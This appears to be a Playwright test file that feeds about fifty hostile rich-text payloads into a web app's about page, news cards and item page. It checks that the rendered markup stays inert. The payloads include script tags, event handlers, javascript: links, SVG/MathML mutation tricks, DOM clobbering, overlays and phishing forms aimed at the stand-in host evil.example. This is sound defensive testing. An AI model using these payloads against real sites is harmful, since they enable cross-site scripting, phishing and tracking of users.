/*
 * Feeds hostile rich text to the app through overridden API answers and checks that what is drawn
 * can neither run code, replace the document's own lookups, restyle the page nor reach another
 * host. Each payload goes through one test that visits the about page, the home screen's news
 * card, the item page and the news list in a single document, so an effect left by one screen is
 * still there to be found on the next. On every screen the harmless part of the payload must
 * survive too. A last test covers titles, which are read as plain text.
 */
import type { Page } from '@playwright/test'
import { appUrl, dropPolicyReports, expect, overrideAction, test } from './helpers'

/**
 * Hostile rich text as the platform could send it, each shown by the about page (whose fragments
 * keep ids, inline styles and links) and by a news card and its item page (rich text elsewhere,
 * and a title read as plain text). `kept` is what must still be there in each of them.
 */
const RUN = 'window.__pwned = 1'
/**
 * The kept value is a selector searched inside the container, and it can also say what must be
 * gone: a#kept:not([href]) asks for a link that is still there but has lost its address. An empty
 * string skips this check, for markup from which no particular element is expected to remain. A
 * new payload needs a kept value that matches on the about page, the cards and the item page
 * alike.
 */
const payloads: { name: string; html: string; kept: string }[] = [
  // Scripts
  { name: 'a script element', html: `<p id="kept">kept</p><script>${RUN}</script>`, kept: '#kept' },
  { name: 'a script from elsewhere', html: '<script src="https://evil.example/x.js"></script><p id="kept">kept</p>', kept: '#kept' },
  { name: 'a script inside a template', html: `<template><script>${RUN}</script></template><p id="kept">kept</p>`, kept: '#kept' },
  {
    name: 'a noscript that reparses into a handler',
    html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript><p id="kept">kept</p>`,
    kept: '#kept',
  },
  // Event handlers
  { name: 'an error handler on a picture', html: `<img id="kept" alt="" src="/nothing.png" onerror="${RUN}">`, kept: 'img#kept' },
  { name: 'a load handler on the body', html: `<body onload="${RUN}"><p id="kept">kept</p></body>`, kept: '#kept' },
  {
    name: 'a toggle handler on open details',
    html: `<details id="kept" open ontoggle="${RUN}"><summary>s</summary>kept</details>`,
    kept: 'details#kept',
  },
  { name: 'a focus handler with autofocus', html: `<div id="kept" tabindex="0" autofocus onfocus="${RUN}">kept</div>`, kept: '#kept' },
  { name: 'a load handler on an svg', html: `<svg id="kept" onload="${RUN}"><circle r="4"/></svg>`, kept: 'svg#kept circle' },
  // Links that run code
  { name: 'a javascript: link', html: `<a id="kept" href="javascript:${RUN}">go</a>`, kept: 'a#kept:not([href])' },
  {
    name: 'a javascript: link split by a tab entity',
    html: `<a id="kept" href="jav&#x09;ascript:${RUN}">go</a>`,
    kept: 'a#kept:not([href])',
  },
  {
    name: 'a javascript: link in character references',
    html: '<a id="kept" href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">go</a>',
    kept: 'a#kept:not([href])',
  },
  {
    name: 'a data: link to a page',
    html: '<a id="kept" href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+">go</a>',
    kept: 'a#kept:not([href])',
  },
  { name: 'a vbscript: link', html: '<a id="kept" href="vbscript:msgbox(1)">go</a>', kept: 'a#kept:not([href])' },
  {
    name: 'an image map area with a javascript: link',
    html: `<map name="m"><area id="kept" shape="rect" coords="0,0,9,9" href="javascript:${RUN}"></map>`,
    kept: 'area#kept:not([href])',
  },
  {
    name: 'a link to a new window',
    html: '<a id="kept" href="https://norv.example/" target="_blank">site</a>',
    kept: 'a#kept[href="https://norv.example/"]',
  },
  {
    name: 'a link to a new window that asks for the opener',
    html: '<a id="kept" href="https://norv.example/" target="_blank" rel="opener">site</a>',
    kept: 'a#kept[href="https://norv.example/"]',
  },
  // SVG
  { name: 'a script inside an svg', html: `<svg id="kept"><script>${RUN}</script><circle r="4"/></svg>`, kept: 'svg#kept circle' },
  {
    name: 'an svg link with a javascript: address',
    html: `<svg id="kept"><a xlink:href="javascript:${RUN}"><text y="10">x</text></a></svg>`,
    kept: 'svg#kept text',
  },
  {
    name: 'an svg animation that sets a link',
    html: `<svg id="kept"><a><animate attributeName="href" values="javascript:${RUN}"/><text y="10">x</text></a></svg>`,
    kept: 'svg#kept text',
  },
  {
    name: 'an svg use of a data: document',
    html: `<svg id="kept"><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${RUN}'/></svg>#x"/></svg>`,
    kept: 'svg#kept',
  },
  {
    name: 'an iframe inside a foreignObject',
    html: `<svg id="kept"><foreignObject><iframe src="javascript:${RUN}"></iframe></foreignObject></svg>`,
    kept: 'svg#kept',
  },
  { name: 'a style sheet inside an svg', html: '<svg><style>body{display:none}</style></svg><p id="kept">kept</p>', kept: '#kept' },
  // MathML
  {
    name: 'a MathML table that reparses a style into a handler',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
    kept: '',
  },
  { name: 'a MathML link with a javascript: address', html: `<math><mi id="kept" href="javascript:${RUN}">x</mi></math>`, kept: '#kept' },
  {
    name: 'a MathML action with a javascript: address',
    html: `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">x</maction></math><p id="kept">kept</p>`,
    kept: '#kept',
  },
  // DOM clobbering
  {
    name: 'a picture named createElement',
    html: '<img name="createElement" alt="" src="/nothing.png"><p id="kept">kept</p>',
    kept: '#kept',
  },
  {
    name: 'pictures named like the lookups',
    html: '<img name="getElementById" alt=""><img name="querySelector" alt=""><p id="kept">kept</p>',
    kept: '#kept',
  },
  { name: 'an element with the id defaultView', html: '<a id="defaultView">x</a><p id="kept">kept</p>', kept: '#kept' },
  {
    name: 'elements with the ids body and cookie',
    html: '<p id="body">x</p><img id="cookie" name="cookie" alt=""><p id="kept">kept</p>',
    kept: '#kept',
  },
  {
    name: 'a form whose field shadows its attributes',
    html: '<form><input name="attributes"><input name="nodeName"></form><p id="kept">kept</p>',
    kept: '#kept',
  },
  // Style overlays
  { name: 'a style sheet after the first node', html: '<p id="kept">kept</p><style>body{display:none}</style>', kept: '#kept' },
  {
    name: 'a style sheet that hides everything',
    html: '<style>*{visibility:hidden !important}</style><p id="kept">kept</p>',
    kept: '#kept',
  },
  {
    name: 'a style sheet linked from elsewhere',
    html: '<link rel="stylesheet" href="https://evil.example/x.css"><p id="kept">kept</p>',
    kept: '#kept',
  },
  {
    name: 'a fixed box laid over the whole app',
    html: '<div id="kept" style="position:fixed;inset:0;z-index:2147483647;background:#fff">kept</div>',
    kept: '#kept',
  },
  {
    name: 'a box pulled over the header',
    html: '<div id="kept" style="position:absolute;top:-400px;left:0;width:200vw;height:200vh;z-index:99999">kept</div>',
    kept: '#kept',
  },
  {
    name: 'a dialog open over the app',
    html: '<dialog open style="position:fixed;inset:0">x</dialog><p id="kept">kept</p>',
    kept: '#kept',
  },
  {
    name: 'a popover and its opener',
    html: '<div popover="manual" id="pop">x</div><button popovertarget="pop">open</button><p id="kept">kept</p>',
    kept: '#kept',
  },
  { name: 'a tracking picture', html: '<img id="kept" alt="" src="https://evil.example/pixel.gif">', kept: 'img#kept' },
  {
    name: 'a tracking background',
    html: '<div id="kept" style="background:url(https://evil.example/pixel.gif)">kept</div>',
    kept: '#kept',
  },
  // Forms
  {
    name: 'a form asking for a password',
    html: '<form action="https://evil.example/"><input type="password" name="p"><button>Send</button></form><p id="kept">kept</p>',
    kept: '#kept',
  },
  {
    name: 'a button aimed at another address',
    html: '<button formaction="https://evil.example/">x</button><input type="submit" formaction="https://evil.example/"><p id="kept">kept</p>',
    kept: '#kept',
  },
  // Documents within the document
  { name: 'a meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p id="kept">kept</p>', kept: '#kept' },
  { name: 'a base address', html: '<base href="https://evil.example/"><a id="kept" href="/x">x</a>', kept: 'a#kept[href="/x"]' },
  { name: 'an iframe', html: '<iframe src="https://evil.example/"></iframe><p id="kept">kept</p>', kept: '#kept' },
  {
    name: 'an iframe with its own document',
    html: `<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe><p id="kept">kept</p>`,
    kept: '#kept',
  },
  {
    name: 'an object and an embed',
    html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x"><p id="kept">kept</p>',
    kept: '#kept',
  },
  { name: 'a frameset', html: `<frameset><frame src="javascript:${RUN}"></frameset><p id="kept">kept</p>`, kept: '' },
]

/** What is wrong in the page after a payload was drawn inside `container`, as a list of findings. */
function findings(page: Page, container: string) {
  // The function runs inside the browser and cannot see variables of the test, so the selector is
  // passed in as an argument. It gathers all its findings instead of stopping at the first, so a
  // failed comparison with the empty list tells everything that went wrong.
  return page.evaluate((selector) => {
    const found: string[] = []
    // The payloads that run code set this one global, which nothing else here sets. Testing for
    // undefined and not for the value 1 catches any assignment.
    if ((window as unknown as { __pwned?: unknown }).__pwned !== undefined) found.push('a script ran')
    for (const name of ['createElement', 'getElementById', 'querySelector', 'querySelectorAll'] as const) {
      // An img with a name becomes a property of document under that name and hides the method of
      // the same name. With name="createElement", document.createElement would give the picture,
      // no longer the function on the prototype, and the next call to it would throw.
      if (document[name] !== Document.prototype[name]) found.push(`document.${name} is replaced`)
    }
    if (document.defaultView !== window) found.push('document.defaultView is replaced')
    // Both defaultView and body are read through document as well, so elements given those names
    // or ids are checked for in the same way as the methods above.
    if (!(document.body instanceof HTMLBodyElement)) found.push('document.body is replaced')
    if (getComputedStyle(document.body).display === 'none') found.push('the body is hidden')
    // Searches the whole document and not just the container, since a style sheet or a base
    // address acts on the entire page wherever it stands. It follows that the app itself must not
    // put a style element into the document, or every payload would fail here.
    if (document.querySelector('style, base, meta[http-equiv="refresh" i]')) found.push('a style sheet, base or refresh is in the document')
    const root = document.querySelector(selector)
    // A missing container counts as a finding, so a screen that drew nothing cannot pass. What was
    // found before is kept in the result.
    if (!root) return [...found, `no ${selector}`]
    // Buttons and fields are on the list, so the container must hold the rich text alone. Pointing
    // the check at an element that also holds the app's own buttons would report those.
    const forbidden =
      'script, style, link, meta, base, iframe, frame, frameset, object, embed, form, input, button, textarea, select, dialog, [popover]'
    for (const element of root.querySelectorAll(forbidden)) found.push(`<${element.localName}> kept`)
    for (const element of root.querySelectorAll('*')) {
      for (const { name, value } of element.attributes) {
        if (name.startsWith('on')) found.push(`${name} kept on <${element.localName}>`)
        // The attribute values are read after parsing, so a link written in character references
        // already shows here as javascript: and is matched. The test covers every attribute,
        // xlink:href included. For the link split by a tab, the kept selector with :not([href])
        // makes the check. Of the data: addresses, those with a text type are matched.
        if (/^\s*(javascript|vbscript|data:text)/i.test(value)) found.push(`${name}="${value}" kept on <${element.localName}>`)
      }
      // A link that opens a new window must carry exactly this rel, so that the opened page gets
      // no handle on the app. Dropping the target altogether passes as well.
      if (element.hasAttribute('target') && element.getAttribute('rel') !== 'noopener noreferrer')
        found.push(`<${element.localName}> with a target but rel="${element.getAttribute('rel')}"`)
    }
    return found
  }, container)
}

async function expectInert(page: Page, container: string, kept: string) {
  // findings() reads the page once without retrying, so the container has to be there first.
  // Otherwise a slow screen would be reported as a missing container.
  await expect(page.locator(container).first()).toBeAttached()
  expect(await findings(page, container)).toEqual([])
  // Guards the other direction: throwing away the entire text would leave nothing to find above,
  // yet would lose content that should be shown.
  if (kept) await expect(page.locator(container).locator(kept).first()).toBeAttached()
}

test.describe('hostile rich text in Chromium', () => {
  for (const { name, html, kept } of payloads) {
    test(`${name}: inert, and the app still navigates`, async ({ page, pageErrors }) => {
      // Reached only by what the policy let leave for another host.
      const elsewhere: string[] = []
      // Requests to the other host are answered here with an empty 204, so none leaves the
      // machine, and their addresses are noted for the check at the end. The route must be in
      // place before the first page loads, because a picture would be fetched as soon as it is
      // drawn.
      await page.route('https://evil.example/**', (route) => {
        elsewhere.push(route.request().url())
        return route.fulfill({ status: 204 })
      })
      // The same markup goes into the title and the description, as both reach the news screens by
      // different ways. The word in front of it gives the title some text that must remain
      // whatever the markup does.
      const item = { id: 3, titulo: `Título ${html}`, descricao: html, imagem: '', data: '2027-05-01 10:00:00' }
      // The three overrides feed the about page, the news cards and the item page in turn. They
      // are set before the first load so that no screen gets the usual content.
      await overrideAction({ action: 'norvpagina', result: { pagina: html, pagina2: '' } })
      await overrideAction({ action: 'ultimasnoticias', result: [item] })
      await overrideAction({ action: 'noticia', result: item })

      await page.goto(appUrl('p', '/sobre/'))
      await expectInert(page, '.about__fragment', kept)
      // The moves from here on use the app's own buttons and not page.goto, which would start a
      // new document and wipe out a replaced lookup or the global set by a script. A click also
      // fails if another element covers the button, so this is where a box laid over the app would
      // be noticed.
      await page.locator('main').getByRole('button', { name: 'Home' }).click()
      await expect(page).toHaveURL(appUrl('p', '/'))

      await expectInert(page, '.news-card__text', kept)
      await page.locator('.news-card__open').click()
      await expect(page).toHaveURL(appUrl('p', '/noticias/3'))
      // Shows that the title was drawn and still begins with its plain text, before the
      // description is examined.
      await expect(page.locator('.news-item__title')).toContainText('Título')
      await expectInert(page, '.news-item__text', kept)
      // This button leads to the news list, where the same kind of card is drawn again, so the
      // payload is checked once more after the item page has been left.
      await page.locator('main').getByRole('button', { name: 'FAQ and support' }).click()
      await expect(page).toHaveURL(appUrl('p', '/noticias/'))
      await expectInert(page, '.news-card__text', kept)

      // Comes after the last screen, so it covers requests from the whole visit. Pictures and
      // backgrounds may stay in the markup, but a fetch from the other host must not get this far.
      expect(elsewhere).toEqual([])
      dropPolicyReports(pageErrors)
    })
  }
})

test('a title read as plain text fetches none of the pictures it names', async ({ page }) => {
  const fetched: string[] = []
  // The listener is added before the page is opened, so it hears requests from the very first one.
  // It notes just those with the probe's name, and the app's own pictures do not disturb the
  // result.
  page.on('request', (request) => {
    if (request.url().includes('title-probe')) fetched.push(request.url())
  })
  // The picture has an address on the app's own host. A rule against other hosts would therefore
  // not hide the fetch, and only the way the title is read can prevent it.
  await overrideAction({
    action: 'noticia',
    result: { id: 7, titulo: 'Leiria <img src="/media/title-probe.svg" alt="">em festa', descricao: '<p>Corpo</p>', imagem: '', data: '' },
  })
  await page.goto(appUrl('p', '/noticias/7'))
  // The tag disappears and the words on both sides remain, joined by the space that stood before
  // it. Waiting for this text also proves that the title has been read by the time the requests
  // are examined.
  await expect(page.locator('.news-item__title')).toHaveText('Leiria em festa')
  // A picture could be fetched a little after the title is drawn, even from an element that is not
  // in the page. Waiting for the network to go quiet gives such a request time to appear before
  // the list is checked.
  await page.waitForLoadState('networkidle')
  expect(fetched).toEqual([])
})
